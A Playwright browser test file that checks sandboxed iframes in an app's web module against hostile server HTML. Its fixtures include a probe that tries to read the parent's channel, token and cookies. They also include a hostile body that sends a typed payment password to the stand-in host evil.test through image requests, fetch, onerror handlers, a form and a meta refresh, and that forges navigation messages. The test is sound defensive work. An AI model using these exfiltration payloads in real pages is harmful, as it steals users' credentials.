/*
 * Browser tests that put server-style HTML into sandboxed iframes and check what it can read, send
 * out or open. The first group stands in for the native host, signs in, builds one frame by hand
 * and reads a probe's findings back over a bridge channel. The second opens real screens whose
 * server response is swapped for a hostile body, and watches requests to a made-up host and calls
 * to window.open. In both groups the recorders are in place before the frame exists, so an early
 * message, request or opening is not missed.
 */
import { expect, test, type BrowserContext, type Page } from '@playwright/test'
import { CHANNEL_NAME } from '../../src/core/channel/transport'
import { FRAME_SANDBOX, buildFrameDocument } from '../../src/kit/web_frame/frame_document'
import { fixtureUser } from '../../dev/fixtures/records'
import { FIXTURE_ARTICLE_IDS } from '../../dev/fixtures/articles/records'
import { FIXTURE_NEWS_IDS } from '../../dev/fixtures/hot-news'
import { ANDROID_USER_AGENT, fixtureSession } from '../../dev/fixtures/host_driver'
import { handOver as articleHandOver, schemeRoute, topPage } from './articles-support'

// The production module, signed in, frames a page whose script tries to reach the module. The frame
// is made as the web frame makes it: the same sandbox and the srcdoc its document builder gives.

const ORIGIN = `http://127.0.0.1:${process.env.E2E_PORT ?? 4173}`
/**
 * Planted by frameProbe in four places of the module page: a window property, localStorage, a
 * cookie and an element's text. Finding it anywhere in the report means the frame read one of
 * them.
 */
const CANARY = 'canary-5f0c2a9e'
/**
 * The token of the same fixture user that openSignedInModule hands over, so the report is searched
 * for the value the module really received.
 */
const TOKEN = String(fixtureUser(ORIGIN).token)

/**
 * One try by the probe. A value other than null or undefined counts as reached; an exception
 * counts as not reached.
 */
interface Attempt {
  name: string
  /** True when the page got at what it tried. */
  reached: boolean
  /**
   * The value as text, or 'blocked: ' and the error's name if the try threw: a refused read of
   * parent.moduleSecret gives 'blocked: SecurityError'.
   */
  detail: string
}

/**
 * Sent by the probe as JSON text. The origin is the frame's own self.origin, which is the string
 * 'null' for a sandboxed frame without allow-same-origin.
 */
interface FrameReport {
  origin: string
  attempts: Attempt[]
}

/**
 * Recorders kept on the module page's window, where later evaluate calls read them. The init
 * script creates hostReceived; frameProbe creates the rest. A navigation of the page would lose
 * what they had gathered.
 */
type ModuleWindow = Window & {
  hostReceived: string[]
  frameMessages: unknown[]
  receiveCalls: number
  moduleSecret: string
}

// Runs inside the frame. Every attempt is written down; the findings go back on a script channel.
const PROBE_SCRIPT = String.raw`
  var attempts = [];
  function attempt(name, fn) {
    try {
      var value = fn();
      var text = value === undefined ? 'undefined' : value === null ? 'null' : String(value);
      attempts.push({ name: name, reached: value !== undefined && value !== null, detail: text });
    } catch (e) {
      attempts.push({ name: name, reached: false, detail: 'blocked: ' + (e && e.name) });
    }
  }
  attempt('parent.quorvelChannel', function () { return parent.quorvelChannel; });
  attempt('parent.quorvelChannel.receive', function () { parent.quorvelChannel.receive('{}'); return 'called'; });
  attempt('top.quorvelChannel', function () { return top.quorvelChannel; });
  attempt('parent.moduleSecret', function () { return parent.moduleSecret; });
  attempt('parent.document', function () { return parent.document.getElementById('module-secret').textContent; });
  attempt('parent.document.cookie', function () { return parent.document.cookie; });
  attempt('parent.localStorage', function () { return JSON.stringify(parent.localStorage); });
  attempt('parent.location.href', function () { return parent.location.href; });
  attempt('localStorage', function () { return JSON.stringify(localStorage); });
  attempt('sessionStorage', function () { return JSON.stringify(sessionStorage); });
  attempt('indexedDB.open', function () { return indexedDB.open('quorvel') && 'opened'; });
  attempt('document.cookie', function () { return document.cookie || null; });
  attempt('window.open', function () { return window.open('about:blank') ? 'opened' : null; });
  attempt('top.location', function () { top.location.href = 'about:blank#taken'; return null; });
  // A bridge call posted to the module as its host would: no way in either.
  parent.postMessage(JSON.stringify({ channel: '${CHANNEL_NAME}', id: 9001, method: 'refresh', arguments: {} }), '*');
  probeChannel.postMessage(JSON.stringify({ origin: self.origin, attempts: attempts }));
`

// The probe runs as one of the frame's own scripts: the page's own would not run at all.
const PROBE_PAGE = `<!DOCTYPE html><html><head><title>probe</title></head>
<body><p>外部页面</p><img id="pic" src="assets/none.png" width="40" height="40"></body></html>`
/**
 * Waits for the load event so that the attempts start once the document is parsed and its picture
 * has loaded or failed.
 */
const PROBE_AT_LOAD = `window.addEventListener('load', function () { ${PROBE_SCRIPT} });`

/**
 * Plays the native host: records what the module sends, hands the fixture user over as message 1
 * and returns once that message is answered. Call it before frameProbe, which wraps the channel
 * set up here.
 */
async function openSignedInModule(page: Page): Promise<void> {
  // An init script runs before the page's own scripts, so the native object is already there when
  // the module starts.
  await page.addInitScript(() => {
    const w = window as unknown as ModuleWindow
    w.hostReceived = []
    w.quorvelNative = { postMessage: (text: string) => void w.hostReceived.push(text) }
  })
  await page.goto('/')
  // The module puts its channel on the window itself; calling receive before that would throw.
  await page.waitForFunction(() => typeof window.quorvelChannel?.receive === 'function')
  // The user is JSON text inside a message that is itself JSON, so it is encoded twice.
  const userInfo = JSON.stringify(fixtureUser(ORIGIN))
  await page.evaluate(
    (text) => window.quorvelChannel!.receive(text),
    JSON.stringify({ channel: CHANNEL_NAME, id: 1, method: 'userInfoMethod', arguments: { userInfo, pageRouteName: '/examMainPage' } }),
  )
  // An answer names the request's id in replyTo. Other messages to the host may come first, so the
  // whole list is searched for 1.
  await page.waitForFunction(() =>
    (window as unknown as ModuleWindow).hostReceived.some((t) => (JSON.parse(t) as { replyTo?: number }).replyTo === 1),
  )
}

/**
 * Builds the frame's document in Node, then plants the canary and inserts the frame in the page.
 * The function given to evaluate runs in the browser and cannot see this file's constants, so they
 * are passed as its argument.
 */
async function frameProbe(page: Page): Promise<void> {
  const srcdoc = buildFrameDocument({
    html: PROBE_PAGE,
    baseUrl: `${ORIGIN}/`,
    scripts: [PROBE_AT_LOAD],
    bridge: { channels: ['probeChannel'], parentOrigin: ORIGIN, key: 'probe-key' },
  })
  await page.evaluate(
    ({ srcdoc, sandbox, canary }) => {
      const w = window as unknown as ModuleWindow
      // What the frame must not get at.
      w.moduleSecret = canary
      // Storage and cookies belong to the module's origin; the frame would have to share that
      // origin to read them.
      localStorage.setItem('probeToken', canary)
      document.cookie = `probe=${canary}; path=/`
      const marker = document.createElement('div')
      marker.id = 'module-secret'
      marker.textContent = canary
      document.body.appendChild(marker)
      const channel = window.quorvelChannel!
      // Bound to the channel because the wrapper calls it as a plain function. The wrapper counts
      // and then passes the text on, so the module keeps working. Counting starts after sign-in,
      // so the hand-over is not included and 0 is the expected total.
      const receive = channel.receive.bind(channel)
      w.receiveCalls = 0
      channel.receive = (text: string) => {
        w.receiveCalls++
        return receive(text)
      }

      const frame = document.createElement('iframe')
      // Set before the frame is inserted: sandbox flags apply when a document loads, and a later
      // change would not affect one already there.
      frame.setAttribute('sandbox', sandbox)
      frame.srcdoc = srcdoc
      frame.style.cssText = 'position:fixed;top:0;left:0;z-index:99999;width:300px;height:200px;background:#fff'
      w.frameMessages = []
      // Only messages from this frame's window are kept. An opaque origin arrives as the string
      // 'null', so a frame that had kept the module's origin would leave the list empty and the
      // waits on it would time out.
      window.addEventListener('message', (event) => {
        if (event.source === frame.contentWindow && event.origin === 'null') w.frameMessages.push(event.data)
      })
      document.body.appendChild(frame)
    },
    { srcdoc, sandbox: FRAME_SANDBOX, canary: CANARY },
  )
}

/**
 * Waits for the probe's message and returns its findings. The payload is text the probe
 * stringified itself, hence the parse.
 */
async function frameReport(page: Page): Promise<FrameReport> {
  const handle = await page.waitForFunction(() => {
    const found = (window as unknown as ModuleWindow).frameMessages.find(
      (m) => (m as { type?: string; name?: string }).type === 'channel' && (m as { name?: string }).name === 'probeChannel',
    )
    // Null keeps waitForFunction polling; the first truthy value ends the wait.
    return found ? (found as { payload: string }).payload : null
  })
  return JSON.parse((await handle.jsonValue()) as string) as FrameReport
}

test.describe('web frame sandbox', () => {
  test('a framed page cannot reach the channel, the stored token or the module page', async ({ page }) => {
    await openSignedInModule(page)
    await frameProbe(page)
    const report = await frameReport(page)

    expect(report.origin).toBe('null')
    const names = report.attempts.map((a) => a.name)
    // The number of attempts in PROBE_SCRIPT. It keeps the loop below from passing on a short or
    // empty list, and must change when an attempt is added or removed.
    expect(names).toHaveLength(14)
    for (const a of report.attempts) {
      expect(a.reached, a.name).toBe(false)
      // Two outcomes are accepted: a SecurityError, or a plain null such as window.open gives when
      // it opens nothing. Any other error name fails, so an attempt broken by a typing mistake is
      // not taken for a refused one.
      expect(a.detail, a.name).toMatch(/^(blocked: SecurityError|null)$/)
    }
    // Searching the whole report as text also catches a value that turns up inside a longer
    // string.
    const everything = JSON.stringify(report)
    expect(everything).not.toContain(CANARY)
    expect(everything).not.toContain(TOKEN)

    // The module is as it was: still on its page, its channel never called by the frame, and the
    // bridge call the frame posted got no answer.
    await page.waitForTimeout(300)
    // The top.location attempt returns null even if the assignment raises nothing, so its report
    // alone would not show a navigation; the address does.
    expect(page.url()).toBe(`${ORIGIN}/`)
    const after = await page.evaluate(() => {
      const w = window as unknown as ModuleWindow
      return {
        receiveCalls: w.receiveCalls,
        replies: w.hostReceived.map((t) => (JSON.parse(t) as { replyTo?: number }).replyTo),
        marker: document.getElementById('module-secret')?.textContent,
      }
    })
    expect(after.receiveCalls).toBe(0)
    // 9001 is the id in the bridge call the probe posted; an answer to it would carry that number
    // in replyTo.
    expect(after.replies).not.toContain(9001)
    expect(after.marker).toBe(CANARY)
  })

  // Waiting for the probe's report first means the frame has loaded before the picture is clicked.
  // The picture's fixed 40 by 40 size gives it an area to click whether or not its file loads.
  test('the framed page speaks the message agreement from its own window', async ({ page }) => {
    await openSignedInModule(page)
    await frameProbe(page)
    await frameReport(page)
    await page.frameLocator('iframe').locator('#pic').click()
    const messages = await page.waitForFunction(() => {
      const all = (window as unknown as ModuleWindow).frameMessages as Array<{ type: string }>
      // Returns the list as it stands when an images message is first seen, so the height and
      // click messages have to be in it by then.
      return all.some((m) => m.type === 'images') ? all : null
    })
    const all = (await messages.jsonValue()) as Array<Record<string, unknown>>
    // Order and extra messages do not matter here. The key is the one frameProbe gave the bridge,
    // and the picture's relative address is resolved against baseUrl: assets/none.png becomes
    // ORIGIN/assets/none.png. The click has a null href because the picture is not inside a link.
    expect(all).toContainEqual({ type: 'height', value: expect.any(Number), key: 'probe-key' })
    expect(all).toContainEqual({ type: 'images', list: [`${ORIGIN}/assets/none.png`], index: 0, key: 'probe-key' })
    expect(all).toContainEqual({ type: 'click', href: null, image: `${ORIGIN}/assets/none.png`, key: 'probe-key' })
  })
})

// Server HTML that tries to get typed text out and to open pages by itself, in each kind of frame
// the module shows server HTML in. The outside host is made up and answered here, so every request
// to it is seen.
const OUT = 'http://evil.test'
/**
 * Each way out uses its own path on the outside host, so an unexpected address in the request list
 * tells which one got through. The test relies on three ids: pw holds the typed text, real is the
 * link to tap, and hostile shows that the frame still holds this document.
 */
const HOSTILE_BODY = `<div id="hostile"><p>请输入支付密码</p><input id="pw" value="246810">
<script>
  new Image().src = '${OUT}/script?v=' + document.getElementById('pw').value;
  fetch('${OUT}/fetch', { method: 'POST', body: document.getElementById('pw').value });
  parent.postMessage({ type: 'channel', name: 'qvlArticleContent', payload: { type: 'navigate', url: 'qvl-inner-link:${OUT}/auto' } }, '*');
  setInterval(function () { parent.postMessage({ type: 'click', href: '${OUT}/mask' }, '*'); }, 100);
</script>
<img src="missing-picture.png" onerror="new Image().src = '${OUT}/onerror?v=' + document.getElementById('pw').value">
<svg><image href="missing.svg" onerror="fetch('${OUT}/svg')"></image></svg>
<iframe src="${OUT}/frame"></iframe><object data="${OUT}/object"></object><embed src="${OUT}/embed">
<form action="${OUT}/form" method="post"><input name="pw" value="246810"><button id="send">提交</button></form>
<meta http-equiv="refresh" content="0;url=${OUT}/refresh">
<p><a id="real" href="https://www.example.com/real">真实链接</a></p>
</div>`
/**
 * For screens that load a whole HTML file; those that take HTML from a JSON field get the bare
 * body.
 */
const HOSTILE_PAGE = `<!DOCTYPE html><html><head><meta charset="utf-8"><title>正文</title></head><body>${HOSTILE_BODY}</body></html>`

/**
 * Holds the addresses passed to the replacement window.open, in call order.
 */
type OpenedWindow = Window & { opened: string[] }

/**
 * One screen that shows server HTML, with what the shared test needs to open it and find its
 * frame.
 */
interface HostileFrameCase {
  name: string
  /** Opens the screen with its frame; the hostile body is served in place of the real one. */
  open(page: Page, context: BrowserContext, origin: string): Promise<void>
  /** The frame element on the screen. */
  frame: string
  /** The attribute that holds the height the screen took from the frame. */
  area: string
  /** A tap on a link opens it through the launcher (article bodies), else it loads in the frame. */
  launches: boolean
}

/**
 * Fetches the real response and changes one field of its data, so the rest of the screen is filled
 * as usual. Passing the response on keeps its status and headers.
 */
async function replaceJsonField(context: BrowserContext, pattern: string, field: 'description' | 'content'): Promise<void> {
  await context.route(pattern, async (route) => {
    const response = await route.fetch()
    const envelope = (await response.json()) as { data: Record<string, unknown> }
    envelope.data[field] = HOSTILE_BODY
    await route.fulfill({ response, json: envelope })
  })
}

/**
 * Answers without asking the server. The charset is named because the body contains Chinese text.
 */
const servePage = (context: BrowserContext, pattern: string) =>
  context.route(pattern, (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: HOSTILE_PAGE }))

/**
 * Each open sets its replacement route before the hand-over; the other way round, the screen could
 * load the real body first.
 */
const HOSTILE_FRAMES: HostileFrameCase[] = [
  {
    name: 'an article body',
    frame: '.article-web-content iframe',
    area: '.article-web-content',
    launches: true,
    async open(page, context, origin) {
      await servePage(context, '**/articles/html/body_0.html')
      await articleHandOver(page, origin, schemeRoute('/articleDetailPage', { id: FIXTURE_ARTICLE_IDS.original }))
    },
  },
  {
    name: 'a news body',
    frame: '.hot-news-body iframe',
    area: '.hot-news-body',
    launches: true,
    async open(page, context, origin) {
      await servePage(context, '**/hotnews/html/*.html')
      await articleHandOver(page, origin, schemeRoute('/hotNewsDetailPage', { id: FIXTURE_NEWS_IDS.bare }))
    },
  },
  {
    name: 'a goods description',
    frame: '.description-frame iframe',
    area: '.description-frame',
    launches: false,
    async open(page, context, origin) {
      await replaceJsonField(context, '**/mall/item/digital-01', 'description')
      await articleHandOver(page, origin, schemeRoute('/mallGoodsDetailPage', { goodsId: 'digital-01' }))
    },
  },
  {
    name: "a club goods' description",
    frame: '.vlt-detail iframe',
    area: '.vlt-detail iframe',
    launches: false,
    async open(page, context, origin) {
      await replaceJsonField(context, '**/vltIndex/productDetail/vg1001', 'description')
      await articleHandOver(page, origin, schemeRoute('/vltGoodsDetailPage', { goodsId: 'vg1001' }))
    },
  },
  {
    name: "a club activity's description",
    frame: '.vlt-activity-detail iframe',
    area: '.vlt-activity-detail iframe',
    launches: false,
    // This screen is reached by taps: the third item of the club's main page, as nth counts from
    // zero, then the first activity card. The pattern ends in a wildcard, so it fits whichever
    // activity that card opens.
    async open(page, context, origin) {
      await replaceJsonField(context, '**/vlt/activity/detail/**', 'content')
      await articleHandOver(page, origin, '/vltMainPage&scheme{}')
      await page.locator('.vlt-main__item').nth(2).click()
      await page.locator('.vlt-activity .vlt-activity-card').first().click()
    },
  },
]

test.describe('hostile server HTML in the module frames', () => {
  test.use({ userAgent: ANDROID_USER_AGENT })

  for (const kind of HOSTILE_FRAMES) {
    test(`${kind.name}: nothing leaves, nothing opens without a tap; a tap on a link still opens once`, async ({ page, context, baseURL }) => {
      const origin = new URL(baseURL!).origin
      await fixtureSession(context, origin)
      const outside: string[] = []
      // Listening on the context covers requests from nested frames and new windows too. The event
      // fires when a request is issued, whatever answer it gets.
      context.on('request', (request) => {
        if (new URL(request.url()).hostname === 'evil.test') outside.push(request.url())
      })
      await context.route(`${OUT}/**`, (route) => route.fulfill({ contentType: 'text/html', body: '<p>外部</p>' }))
      // The answer's followed element shows later that the frame itself went to the link.
      await context.route('https://www.example.com/**', (route) => route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<p id="followed">链接页</p>' }))
      await page.addInitScript(() => {
        const w = window as unknown as OpenedWindow
        w.opened = []
        // Records the address and opens nothing. Init scripts run in frames as well, but the
        // checks below read the top page's list, where the module would open a link.
        window.open = ((url?: string | URL) => {
          w.opened.push(String(url))
          return null
        }) as typeof window.open
      })
      await kind.open(page, context, origin)

      const frame = topPage(page).locator(kind.frame)
      await expect(frame).toHaveAttribute('sandbox', 'allow-scripts')
      const inner = topPage(page).frameLocator(kind.frame)
      await expect(inner.locator('#real')).toBeVisible({ timeout: 15_000 })
      // The box is null while the frame is not laid out; that counts as height 0 and the poll goes
      // on.
      await expect.poll(async () => (await frame.boundingBox())?.height ?? 0).toBeGreaterThan(100)

      // Code that runs in the frame after all (here the test's own) clicks and posts: no tap. In a
      // description a link clicked by code would load in the frame as a tapped one does, so the
      // clicks there go to the text.
      const content = (await frame.elementHandle())!
      // A frame locator can find elements but not run code in the frame, so the Frame object
      // itself is fetched.
      const frameWindow = (await content.contentFrame())!
      // Events made by code have isTrusted false, unlike a real tap. The two posted messages carry
      // no key, while the bridge's own messages in the test above do. None of the four may open
      // anything.
      await frameWindow.evaluate((target) => {
        document.getElementById(target)!.click()
        document.getElementById(target)!.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }))
        parent.postMessage({ type: 'click', href: 'https://www.example.com/real', image: null }, '*')
        parent.postMessage({ type: 'channel', name: 'qvlArticleContent', payload: { type: 'navigate', url: 'qvl-inner-link:https://www.example.com/real' } }, '*')
      }, kind.launches ? 'real' : 'pw')
      // Long enough for the zero-second refresh and about a dozen rounds of the 100 ms interval to
      // show up, if either ran.
      await page.waitForTimeout(1200)
      expect(outside).toEqual([])
      expect(await page.evaluate(() => (window as unknown as OpenedWindow).opened)).toEqual([])
      await expect(page.locator('.qv-overlay')).toBeHidden()
      await expect(page.locator('[class*="photo-preview"]')).toHaveCount(0)
      expect(page.url()).toBe(`${origin}/`)
      // Still the same document: a refresh or a followed link would have replaced it.
      await expect(inner.locator('#hostile')).toBeVisible()

      // A real tap on the real link opens it, once.
      await inner.locator('#real').click()
      // A launched link goes through the module's window.open and is recorded there; otherwise the
      // frame loads the link's page in place.
      if (kind.launches) {
        await expect.poll(() => page.evaluate(() => (window as unknown as OpenedWindow).opened)).toEqual(['https://www.example.com/real'])
      } else {
        await expect(inner.locator('#followed')).toHaveText('链接页')
      }
      // The poll above stops at its first match, so a second opening shortly after would go
      // unnoticed without this pause and the length check.
      await page.waitForTimeout(500)
      if (kind.launches) expect(await page.evaluate(() => (window as unknown as OpenedWindow).opened)).toHaveLength(1)
      expect(outside).toEqual([])
    })
  }
})
